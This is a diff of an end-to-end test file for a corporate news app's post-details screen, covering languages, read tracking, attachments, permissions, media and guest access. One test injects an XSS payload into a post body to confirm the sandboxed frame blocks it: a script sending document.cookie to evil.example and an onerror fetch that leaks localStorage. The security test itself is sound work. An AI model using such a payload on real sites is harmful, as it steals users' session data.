@@ -1,4 +1,4 @@
-import type { BrowserContext, Page } from 'playwright-core';
+import type { BrowserContext, Locator, Page } from 'playwright-core';
 import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { expectAccessible } from './axe';
 import { startHarness, withPage, type Harness } from './harness';
@@ -15,6 +15,8 @@ afterAll(async () => {
 
 const TOWN_HALL = 'Quarterly town hall recording';
 const DATA_PROTECTION = 'Updated data protection policy';
+const HARBOUR = 'Ombrelin opens its new harbour terminal';
+const REPORT = 'Our 2025 sustainability report is out';
 const CURIOUS = 'bd8178e2-0088-6b66-686c-6937a8219c9c';
 
 function account(userName: string) {
@@ -61,9 +63,14 @@ function detailsOf(page: Page, title: string) {
   return page.getByRole('article', { name: title }).filter({ has: page.getByTestId('body-end') });
 }
 
-/** Opens a post from the drawer's post list, scrolling to its card. */
+/** Opens a post from the drawer's post list. */
 async function openPost(page: Page, title: string): Promise<void> {
   await openDrawerEntry(page, 'Posts');
+  await openCard(page, title);
+}
+
+/** Scrolls the list shown to the post's card and opens it. */
+async function openCard(page: Page, title: string): Promise<void> {
   const card = page.getByRole('article', { name: title });
   await page.mouse.move(195, 500);
   for (let step = 0; step < 100 && !(await card.isVisible()); step++) {
@@ -72,6 +79,18 @@ async function openPost(page: Page, title: string): Promise<void> {
   }
   await card.click();
   await detailsOf(page, title).waitFor();
+  // The body has its height once it has measured itself: the page stops moving.
+  await expect
+    .poll(async () => (await page.locator('iframe[sandbox]').boundingBox())?.height ?? 0)
+    .toBeGreaterThan(20);
+  await page.waitForTimeout(300);
+}
+
+/** Scrolls to a control, lets the page settle, then taps it, as a person does. */
+async function tap(page: Page, control: Locator): Promise<void> {
+  await control.scrollIntoViewIfNeeded();
+  await page.waitForTimeout(300);
+  await control.click();
 }
 
 function readerEvents(oid: string, name: string): Record<string, unknown>[] {
@@ -107,11 +126,18 @@ describe('the post details', () => {
       );
       // The view is as high as its content, so the page scrolls instead of the frame.
       await expect
-        .poll(async () => {
-          const frame = await frameElement.boundingBox();
-          const content = await body.locator('body').evaluate((b) => b.scrollHeight);
-          return frame !== null && Math.abs(frame.height - content) <= 1 && content > 300;
-        })
+        .poll(
+          async () => {
+            const frame = await frameElement.boundingBox();
+            // The body with its margins: all of the page, and nothing to scroll inside.
+            const content = await body.locator('body').evaluate((b) => {
+              const style = getComputedStyle(b);
+              return b.scrollHeight + parseFloat(style.marginTop) + parseFloat(style.marginBottom);
+            });
+            return frame !== null && Math.abs(frame.height - content) <= 1 && content > 300;
+          },
+          { timeout: 10_000 },
+        )
         .toBe(true);
       expect(
         await body
@@ -135,19 +161,49 @@ describe('the post details', () => {
       await body.getByRole('table').waitFor();
       await expectAccessible(page, 'the post details');
 
+      // The post comes in two languages: the reader may switch to the other one.
+      await tap(page, details.getByRole('button', { name: 'Available in 2 languages' }));
+      const sheet = page.getByRole('dialog', { name: 'Primary Language' });
+      await tap(page, sheet.getByRole('radio', { name: 'Français (France)' }));
+      const french = 'Enregistrement de la réunion trimestrielle';
+      await page.getByRole('heading', { name: french, level: 2 }).waitFor();
+      await body.getByText('Vous avez manqué la réunion ?', { exact: false }).waitFor();
+
       await page.getByRole('button', { name: 'Back' }).click();
-      await detailsOf(page, TOWN_HALL).waitFor({ state: 'detached' });
+      await page.getByTestId('body-end').waitFor({ state: 'detached' });
       // Usage events leave one at a time, 5 seconds apart.
       await expect
         .poll(() => readerEvents(reader.oid, 'PostClosed').length, { timeout: 20_000 })
         .toBe(1);
-      const [opened] = readerEvents(reader.oid, 'PostOpened');
+      // Opened once, though the screen's code loaded while it was shown.
+      const [opened, ...again] = readerEvents(reader.oid, 'PostOpened');
+      expect(again).toEqual([]);
       expect(opened).toMatchObject({ PostId: id, PostLanguage: 'en-us' });
       const [closed] = readerEvents(reader.oid, 'PostClosed');
       expect(closed.PostId).toBe(id);
       // The links stand at the end of the body: tapping them read it to its end.
       expect(closed.MaxDepth).toBe(1);
       expect(closed.ElapsedTime).toBeGreaterThanOrEqual(0);
+    });
+  });
+
+  it('reports a body left unread as not read to its end', async () => {
+    const reader = account('rafael.quint');
+    await withPage(harness, 'post-details-depth', async (page, context) => {
+      await signIn(page, context, reader.userName);
+      await openPost(page, TOWN_HALL);
+      // The body ends below the screen once its pictures are in.
+      await expect
+        .poll(async () => (await page.getByTestId('body-end').boundingBox())?.y ?? 0)
+        .toBeGreaterThan(844);
+      await page.getByRole('button', { name: 'Back' }).click();
+      await expect
+        .poll(() => readerEvents(reader.oid, 'PostClosed').length, { timeout: 20_000 })
+        .toBe(1);
+      expect(readerEvents(reader.oid, 'PostClosed')[0]).toMatchObject({
+        PostId: postId(TOWN_HALL),
+        MaxDepth: 0,
+      });
     });
   });
 
@@ -197,6 +253,251 @@ describe('the post details', () => {
       await details.getByRole('button', { name: 'Confirmed' }).waitFor();
       expect(stateOfReader()?.complied.has(id)).toBe(true);
       await expectAccessible(page, 'the compliance post');
+
+      // Saved from its page, the post opens again from the saved list.
+      await page.getByRole('button', { name: 'Bookmark' }).last().click();
+      await expect.poll(() => stateOfReader()?.saved.includes(id)).toBe(true);
+      await page.getByRole('button', { name: 'Back' }).click();
+      await page.getByTestId('body-end').waitFor({ state: 'detached' });
+      await openDrawerEntry(page, 'Saved for later');
+      await page.getByRole('heading', { name: 'Saved for later' }).waitFor();
+      await openCard(page, DATA_PROTECTION);
+      // The acknowledgement stays given.
+      await expect
+        .poll(() =>
+          detailsOf(page, DATA_PROTECTION)
+            .getByRole('checkbox', { name: 'I have read and understood this post.' })
+            .getAttribute('aria-checked'),
+        )
+        .toBe('true');
+    });
+  });
+
+  it('opens a PDF in the viewer, zooms a picture, downloads an office file under names never taken twice', async () => {
+    await withPage(harness, 'post-details-attachments', async (page, context) => {
+      await signIn(page, context, 'lena.marchetti');
+      await openPost(page, TOWN_HALL);
+      const details = detailsOf(page, TOWN_HALL);
+      const attachment = (name: string) => details.getByRole('listitem').filter({ hasText: name });
+
+      // Files of the tenant go with the bearer token.
+      const fileRequest = page.waitForRequest((r) => r.url().includes('/api/v1/files/'));
+      await tap(
+        page,
+        attachment('Town hall notes.pdf').getByRole('button', {
+          name: 'Town hall notes.pdf',
+          exact: true,
+        }),
+      );
+      expect((await fileRequest).headers().authorization).toMatch(/^Bearer /);
+      await page.getByRole('heading', { name: 'Attachment' }).waitFor();
+      await page.getByRole('img', { name: 'Town hall notes.pdf, page 1' }).waitFor();
+      await expectAccessible(page, 'the PDF viewer');
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      await tap(
+        page,
+        attachment('Town hall stage.png').getByRole('button', {
+          name: 'Town hall stage.png',
+          exact: true,
+        }),
+      );
+      const picture = page.getByTestId('zoomable-image');
+      await picture.waitFor();
+      await picture.dblclick();
+      expect(Number(await picture.getAttribute('data-scale'))).toBeGreaterThan(1);
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      await tap(
+        page,
+        attachment('Town hall slides.pptx').getByRole('button', {
+          name: 'Town hall slides.pptx',
+          exact: true,
+        }),
+      );
+      await page.getByText('Sorry! Preview is not available').waitFor();
+      const opened = page.waitForEvent('download');
+      await page.getByRole('button', { name: 'DOWNLOAD & OPEN' }).click();
+      expect((await opened).suggestedFilename()).toBe('Town hall slides.pptx');
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      for (const expected of ['Town hall notes.pdf', 'Town hall notes(1).pdf']) {
+        const download = page.waitForEvent('download');
+        await tap(
+          page,
+          attachment('Town hall notes.pdf').getByRole('button', {
+            name: 'Download Town hall notes.pdf',
+          }),
+        );
+        expect((await download).suggestedFilename()).toBe(expected);
+        await page.getByText('Document saved in Downloads').last().waitFor();
+      }
+    });
+  });
+
+  it('asks for the storage permission a download needs, and says where to give a refused one', async () => {
+    await withPage(harness, 'post-details-permission', async (page, context) => {
+      await context.addInitScript(() => {
+        window.localStorage.setItem('permission:storage', 'denied');
+      });
+      await signIn(page, context, 'lena.marchetti');
+      await openPost(page, TOWN_HALL);
+      let fileRequests = 0;
+      page.on('request', (r) => {
+        if (r.url().includes('/api/v1/files/')) fileRequests++;
+      });
+      const row = detailsOf(page, TOWN_HALL)
+        .getByRole('listitem')
+        .filter({ hasText: 'Town hall notes.pdf' });
+      await tap(page, row.getByRole('button', { name: 'Download Town hall notes.pdf' }));
+      await page.getByText("We need access to your device's storage to open any files.").waitFor();
+      // The phone's answer to the question is now a permanent refusal.
+      await page.evaluate(() =>
+        window.localStorage.setItem('permission:storage', 'permanentlyDenied'),
+      );
+      await page.getByRole('button', { name: 'RETRY' }).click();
+      await page.getByText('This permission was permanently denied.', { exact: false }).waitFor();
+      // No download was even tried without the permission.
+      expect(fileRequests).toBe(0);
+    });
+  });
+
+  it('keeps a script of a body away from the app: no storage, no cookies, no page', async () => {
+    await withPage(
+      harness,
+      'post-details-script',
+      async (page, context) => {
+        const blocked: string[] = [];
+        page.on('console', (message) => blocked.push(message.text()));
+        await signIn(page, context, 'lena.marchetti');
+        const evil =
+          '<p>Hello</p><script>window.parent.postMessage({kind:"link",href:"https://evil.example/"+document.cookie},"*")</script>' +
+          '<img src="x" onerror="fetch(\'/leak?\'+localStorage.length)">';
+        await page.route(`**/api/v2/posts/${postId(TOWN_HALL)}?*`, async (route) => {
+          const response = await route.fetch();
+          const post = (await response.json()) as {
+            translatedContent: Record<string, { body: string }>;
+          };
+          post.translatedContent['en-us'].body = evil;
+          await route.fulfill({ response, json: post });
+        });
+        let leaks = 0;
+        page.on('request', (r) => {
+          if (r.url().includes('/leak') || r.url().includes('evil.example')) leaks++;
+        });
+        await recordOutsideOpens(page);
+        await openPost(page, TOWN_HALL);
+        const frame = page.frameLocator('iframe[sandbox]');
+        await frame.getByText('Hello').waitFor();
+        // Even code that does run in the frame (as the test's own does) finds no way in.
+        const reach = await frame.locator('body').evaluate(() => {
+          const attempt = (read: () => unknown) => {
+            try {
+              read();
+              return 'read';
+            } catch {
+              return 'refused';
+            }
+          };
+          return {
+            storage: attempt(() => window.localStorage.length),
+            cookies: attempt(() => document.cookie),
+            page: attempt(() => window.parent.document.title),
+            parentStorage: attempt(() => window.parent.localStorage.length),
+          };
+        });
+        expect(reach).toEqual({
+          storage: 'refused',
+          cookies: 'refused',
+          page: 'refused',
+          parentStorage: 'refused',
+        });
+        await page.waitForTimeout(500);
+        expect(leaks).toBe(0);
+        expect(await openedOutside(page)).toEqual([]);
+        expect(blocked.some((text) => text.includes('inline script'))).toBe(true);
+      },
+      { allowPolicyBlocks: true },
+    );
+  });
+
+  it('swipes through the media, opens them full screen and plays the video with the token', async () => {
+    await withPage(harness, 'post-details-media', async (page, context) => {
+      await signIn(page, context, 'lena.marchetti');
+      const manifest = page.waitForRequest((r) => r.url().includes('/index.m3u8'));
+      await openPost(page, HARBOUR);
+      const details = detailsOf(page, HARBOUR);
+      const carousel = details.getByRole('region', { name: 'Media' });
+      const counter = carousel.getByTestId('carousel-counter');
+      await details.getByRole('button', { name: 'Available in 4 languages' }).waitFor();
+      expect((await counter.innerText()).trim()).toBe('1/5');
+      const swipe = async () => {
+        const box = await carousel.boundingBox();
+        if (!box) throw new Error('No carousel');
+        const y = box.y + box.height / 2;
+        await page.mouse.move(box.x + box.width * 0.8, y);
+        await page.mouse.down();
+        await page.mouse.move(box.x + box.width * 0.5, y, { steps: 5 });
+        await page.mouse.move(box.x + box.width * 0.1, y, { steps: 5 });
+        await page.mouse.up();
+        await page.waitForTimeout(600);
+      };
+      await swipe();
+      expect((await counter.innerText()).trim()).toBe('2/5');
+
+      await carousel.click();
+      const fullScreen = page.getByRole('region', { name: 'Media' }).last();
+      await expect
+        .poll(() =>
+          fullScreen
+            .getByTestId('carousel-counter')
+            .innerText()
+            .then((t) => t.trim()),
+        )
+        .toBe('2/5');
+      await page.getByRole('button', { name: 'Close' }).last().click();
+      await expect.poll(() => page.getByRole('region', { name: 'Media' }).count()).toBe(1);
+
+      // The last slide is the video: its stream comes from the tenant API with the token.
+      for (let i = 0; i < 6 && (await counter.innerText()).trim() !== '5/5'; i++) await swipe();
+      expect((await counter.innerText()).trim()).toBe('5/5');
+      expect((await manifest).headers().authorization).toMatch(/^Bearer /);
+      const video = carousel.locator('video');
+      await expect
+        .poll(() => video.evaluate((v) => (v as HTMLVideoElement).videoWidth), { timeout: 15_000 })
+        .toBeGreaterThan(0);
+      // Past the last slide the carousel wraps around to the first.
+      await swipe();
+      expect((await counter.innerText()).trim()).toBe('1/5');
+    });
+  });
+
+  it('lets a guest read a public post, open its file by its public address and go to sign-in', async () => {
+    await withPage(harness, 'post-details-guest', async (page) => {
+      await reachTutorialSignIn(page);
+      await page.getByRole('button', { name: 'Continue as guest' }).click();
+      await openCard(page, REPORT);
+      const details = detailsOf(page, REPORT);
+      // A guest has no bookmark and no reactions of their own to send.
+      expect(await page.getByRole('button', { name: 'Bookmark' }).count()).toBe(0);
+      await expectAccessible(page, 'the public post');
+
+      const fileRequest = page.waitForRequest((r) => r.url().includes('/api/v1/anonymous/files/'));
+      await tap(
+        page,
+        details.getByRole('button', { name: 'Sustainability report 2025.pdf', exact: true }),
+      );
+      expect((await fileRequest).headers().authorization).toBeUndefined();
+      await page.getByRole('img', { name: 'Sustainability report 2025.pdf, page 1' }).waitFor();
+      await page.getByRole('button', { name: 'Back' }).last().click();
+
+      await tap(page, details.getByRole('button', { name: /^Sign in to Ombrelin/ }));
+      await details.waitFor({ state: 'detached' });
+      // Nothing is reported of a guest's reading.
+      const events = harness.server.state.loggedEvents.flatMap(
+        (batch) => (batch.body as { Events: Record<string, unknown>[] }).Events,
+      );
+      expect(events.filter((e) => e.PostId === postId(REPORT))).toEqual([]);
     });
   });
 });
